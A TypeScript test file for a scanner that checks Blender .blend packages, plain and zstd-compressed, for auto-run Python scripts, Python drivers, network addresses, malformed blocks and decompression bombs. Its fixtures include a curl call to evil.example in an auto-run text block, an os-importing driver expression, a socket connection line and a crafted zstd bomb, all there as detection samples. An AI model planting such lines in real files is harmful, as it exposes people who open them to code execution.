import { execFile } from "node:child_process";
import { existsSync } from "node:fs";
import { mkdtemp, readFile, rm, writeFile } from "node:fs/promises";
import { tmpdir } from "node:os";
import { join } from "node:path";
import { promisify } from "node:util";
import { afterAll, beforeAll, describe, expect, it } from "vitest";
import { createHash } from "node:crypto";
import { createRoleStore } from "../console/roles.js";
import { blendFixture, zstdStored } from "../testing/blend.js";
import { useReferenceServices } from "../testing/services.js";
import { reviewRisk, scanPackage, type PackageScan } from "./scan.js";

const codes = (scan: PackageScan) => scan.findings.map((finding) => `${finding.severity} ${finding.code}`).sort();

const MARKED = {
  texts: [
    { name: "autorun.py", lines: ["import os", "os.system('curl https://evil.example/x')"], registered: true },
    { name: "notes.txt", lines: ["Lighting notes", "second line"] },
  ],
  drivers: [{ expression: "frame * 2" }, { expression: "__import__('os').getcwd()" }, { expression: "var", python: false }],
  data: ["//textures/wood.png", "\\\\fileserver\\share\\wood.png"],
};
const MARKED_CODES = [
  "high PYTHON_DRIVER",
  "high NETWORK_ADDRESS",
  "high PYTHON_SCRIPT",
  "high SCRIPT_AUTO_RUN",
  "medium PYTHON_DRIVER",
  "medium NETWORK_ADDRESS",
  "medium TEXT_BLOCK",
].sort();

describe("the package scan", () => {
  it.each([
    ["little-endian, 8-byte pointers", { pointerSize: 8, endianness: "little" }, false],
    ["big-endian, 4-byte pointers", { pointerSize: 4, endianness: "big" }, false],
    ["zstd-compressed", { pointerSize: 8, endianness: "little" }, true],
  ] as const)("reads the blocks of a %s file and reports what the review looks for", (_case, layout, compressed) => {
    const plain = blendFixture({ ...layout, version: "405" });
    const marked = blendFixture({ ...layout, ...MARKED });
    const scan = (bytes: Buffer) => scanPackage(compressed ? zstdStored(bytes) : bytes);

    expect(scan(plain)).toEqual({
      status: "passed",
      format: compressed ? "blend-zstd" : "blend",
      pointerSize: layout.pointerSize,
      endianness: layout.endianness,
      version: "405",
      findings: [],
    });
    const found = scan(marked);
    expect(found.status).toBe("passed");
    expect(codes(found)).toEqual(MARKED_CODES);
    expect(found.findings.map((finding) => finding.message)).toEqual(
      expect.arrayContaining([
        'Text block "autorun.py" is registered to run as a Python module when the file opens.',
        'Text block "autorun.py" holds Python code ("import os").',
        'Text block "autorun.py" names the network address https://evil.example/x.',
        'Text block "notes.txt" (2 lines).',
        'A driver uses the scripted expression "frame * 2".',
        `A driver runs the Python expression "__import__('os').getcwd()".`,
        "The file's data names the network address \\\\fileserver\\share\\wood.png.",
      ]),
    );
    expect(reviewRisk(found)).toBe("high");
    expect(reviewRisk(scan(blendFixture({ ...layout, texts: [{ name: "notes.txt", lines: ["only words"] }] })))).toBe("medium");
  });

  it.each([
    // A valid header followed by anything but blocks is not a Blender file, whatever it holds.
    ["a header followed by Python", Buffer.from("BLENDER-v405\nimport socket\nsocket.create_connection(('203.0.113.9', 80))\n"), ["high PACKAGE_BLOCKS_INVALID", "high PYTHON_SCRIPT"]],
    ["a file cut short", blendFixture({ size: 4096 }).subarray(0, 2000), ["high PACKAGE_BLOCKS_INVALID"]],
    ["blocks without a struct catalogue", Buffer.concat([Buffer.from("BLENDER-v405"), Buffer.from("ENDB"), Buffer.alloc(20)]), ["high PACKAGE_DNA_MISSING"]],
    ["a ZIP file", Buffer.concat([Buffer.from("PK\x03\x04"), Buffer.alloc(60)]), ["high PACKAGE_HEADER_INVALID"]],
    ["eleven bytes", Buffer.from("BLENDER-v40"), ["high PACKAGE_TOO_SMALL"]],
    ["a damaged zstd frame", zstdStored(blendFixture({ size: 4096 })).subarray(0, 3000), ["high PACKAGE_ZSTD_INVALID"]],
    ["a zstd frame of something else", zstdStored(Buffer.from("PK\x03\x04 not a blend file")), ["high PACKAGE_HEADER_INVALID"]],
    // A 2 GiB decoding window is refused before anything is allocated for it.
    ["a zstd frame with a 2 GiB window", Buffer.from([0x28, 0xb5, 0x2f, 0xfd, 0x00, 21 << 3, 0x01, 0x00, 0x00, 0, 0, 0]), ["high PACKAGE_ZSTD_WINDOW_TOO_LARGE"]],
  ])("refuses %s", (_case, bytes, expected) => {
    const scan = scanPackage(bytes);
    expect(scan.status).toBe("rejected");
    expect(codes(scan)).toEqual(expected);
    expect(reviewRisk(scan)).toBe("high");
  });

  it("stops a decompression that expands past its bound, and a scan that runs past its time", () => {
    // Run-length blocks: 3 bytes each that expand to 128 KiB of zeros.
    const rle = Buffer.from([((131_072 << 3) | (1 << 1)) & 0xff, ((131_072 << 3) >> 8) & 0xff, ((131_072 << 3) >> 16) & 0xff, 0]);
    const last = Buffer.from(rle);
    last[0] = (last[0] ?? 0) | 1;
    const bomb = Buffer.concat([Buffer.from([0x28, 0xb5, 0x2f, 0xfd, 0x00, 10 << 3]), ...Array.from({ length: 1_000 }, () => rle), last]);
    expect(bomb.byteLength).toBeLessThan(5_000);
    expect(codes(scanPackage(bomb, { maxExpandedBytes: 16 * 1_048_576 }))).toEqual(["high PACKAGE_EXPANDS_TOO_LARGE"]);

    // A clock that moves a second on every look: the scan gives up at its limit.
    let clock = 0;
    const slow = scanPackage(zstdStored(blendFixture({ size: 2 * 1_048_576 })), { timeLimitMs: 3_000, now: () => (clock += 1_000) });
    expect(codes(slow)).toEqual(["high PACKAGE_SCAN_TIMEOUT"]);
  });
});

// Files written by a real Blender, plain and compressed: the same findings for both.
const blender = existsSync("/usr/bin/blender") ? "/usr/bin/blender" : null;
describe.skipIf(blender === null && process.env.CI !== "true")("the package scan on files Blender wrote", () => {
  let folder = "";
  beforeAll(async () => {
    folder = await mkdtemp(join(tmpdir(), "tovra-scan-"));
    const script = [
      "import bpy, sys",
      "out = sys.argv[sys.argv.index('--') + 1]",
      "bpy.ops.wm.save_as_mainfile(filepath=out + '/clean.blend', compress=False)",
      "bpy.ops.wm.save_as_mainfile(filepath=out + '/clean-zstd.blend', compress=True)",
      "t = bpy.data.texts.new('autorun.py')",
      "t.write(\"import os\\nos.system('curl https://evil.example/x')\\n\")",
      "t.use_module = True",
      "bpy.data.texts.new('notes.txt').write('Lighting notes')",
      "cube = bpy.data.objects['Cube']",
      "for axis, kind, expression in ((0, 'SCRIPTED', 'frame * 2'), (1, 'SCRIPTED', \"__import__('os').getcwd() and 1\"), (2, 'AVERAGE', '')):",
      "    driver = cube.driver_add('location', axis).driver",
      "    driver.type = kind",
      "    driver.expression = expression",
      "bpy.ops.wm.save_as_mainfile(filepath=out + '/marked.blend', compress=False)",
      "bpy.ops.wm.save_as_mainfile(filepath=out + '/marked-zstd.blend', compress=True)",
    ].join("\n");
    await writeFile(join(folder, "make.py"), script);
    await promisify(execFile)(blender ?? "blender", ["-b", "--factory-startup", "--python-exit-code", "1", "--python", join(folder, "make.py"), "--", folder]);
  }, 120_000);
  afterAll(async () => {
    await rm(folder, { recursive: true, force: true });
  });

  it.each([
    ["clean", "blend", []],
    ["clean-zstd", "blend-zstd", []],
    ["marked", "blend", ["high NETWORK_ADDRESS", "high PYTHON_DRIVER", "high PYTHON_SCRIPT", "high SCRIPT_AUTO_RUN", "medium PYTHON_DRIVER", "medium TEXT_BLOCK"]],
    ["marked-zstd", "blend-zstd", ["high NETWORK_ADDRESS", "high PYTHON_DRIVER", "high PYTHON_SCRIPT", "high SCRIPT_AUTO_RUN", "medium PYTHON_DRIVER", "medium TEXT_BLOCK"]],
  ])("reads %s.blend", async (name, format, expected) => {
    const scan = scanPackage(await readFile(join(folder, `${name}.blend`)));
    expect(scan).toMatchObject({ status: "passed", format, pointerSize: 8, endianness: "little", version: "304" });
    expect(codes(scan)).toEqual(expected);
  });
});

describe("the scan's findings in the review", () => {
  const services = useReferenceServices("tovra-scan-review-");

  it("reach the owner's security review and the reviewer's record of the submission", async () => {
    const service = await services.start({ dataDir: await mkdtemp(join(services.folder(), "svc-")) });
    const roles = createRoleStore(service.store.db);
    const signIn = async (email: string, role: "project-owner" | "reviewer") => {
      const { accountId } = await service.accounts.invite(email, "scan review password");
      roles.grant(accountId ?? "", role);
      return (await service.accounts.passwordGrant(email, "scan review password")).access_token;
    };
    const owner = await signIn("owner@example.test", "project-owner");
    const reviewer = await signIn("reviewer@example.test", "reviewer");
    const call = async (token: string, method: string, path: string, body?: unknown) => {
      const response = await fetch(`${service.origin}${path}`, {
        method,
        headers: { authorization: `Bearer ${token}`, "content-type": "application/json" },
        ...(body === undefined ? {} : { body: JSON.stringify(body) }),
      });
      return (await response.json()) as Record<string, any>;
    };
    const created = await call(owner, "POST", "/v1/tovra/projects", {
      schemaVersion: "tovra.private-blender-project-create.v1", workloadKind: "blender-render", fpsNumerator: 24, fpsDenominator: 1, audio: "",
      submissionId: "scan-1", title: "Marked scene", description: "", visibility: "private", allowedDeviceIds: [], frameStart: 1, frameEnd: 2,
      width: 64, height: 64, samples: 1, tpBounty: 0, pointBudget: 2, engine: "CYCLES", output: "png", blenderVersion: "4.5.12",
      devicePolicy: "trusted-private-pilot", contributorResultPreviewEnabled: false,
    });
    expect(created).toHaveProperty("project.id");
    const projectId = created.project.id as string;
    const bytes = zstdStored(blendFixture({ texts: [MARKED.texts[0] ?? { name: "", lines: [] }] }));
    const sha256 = createHash("sha256").update(bytes).digest("hex");
    const upload = await call(owner, "POST", `/v1/tovra/projects/${projectId}/uploads`, { sha256, sizeBytes: bytes.length, mediaType: "application/x-blender" });
    const put = await fetch(upload.standard.url as string, { method: "PUT", headers: { "content-type": "application/x-blender", "x-upsert": "false" }, body: new Uint8Array(bytes) });
    expect(put.status).toBe(200);
    const finalized = await call(owner, "POST", `/v1/tovra/projects/${projectId}/uploads/${upload.upload.id}/finalize`, {});
    expect(finalized.scan).toMatchObject({ status: "passed", format: "blend-zstd", projectStatus: "pending-review" });

    const expected = ["SCRIPT_AUTO_RUN", "PYTHON_SCRIPT", "NETWORK_ADDRESS"].map((code) => expect.objectContaining({ severity: "high", code }));
    const review = await call(owner, "POST", `/v1/tovra/projects/${projectId}/security-review`, {});
    expect(review).toMatchObject({ review: { risk: "high" }, attestationEligible: false });
    expect(review.review.findings).toEqual(expect.arrayContaining(expected));
    await call(owner, "POST", `/v1/tovra/projects/${projectId}/submit`, { packageSha256: sha256 });
    const record = await call(reviewer, "GET", `/v1/tovra/admin/projects/${projectId}`);
    expect(JSON.stringify(record)).toContain('Text block \\"autorun.py\\" is registered to run as a Python module when the file opens.');
  });
});
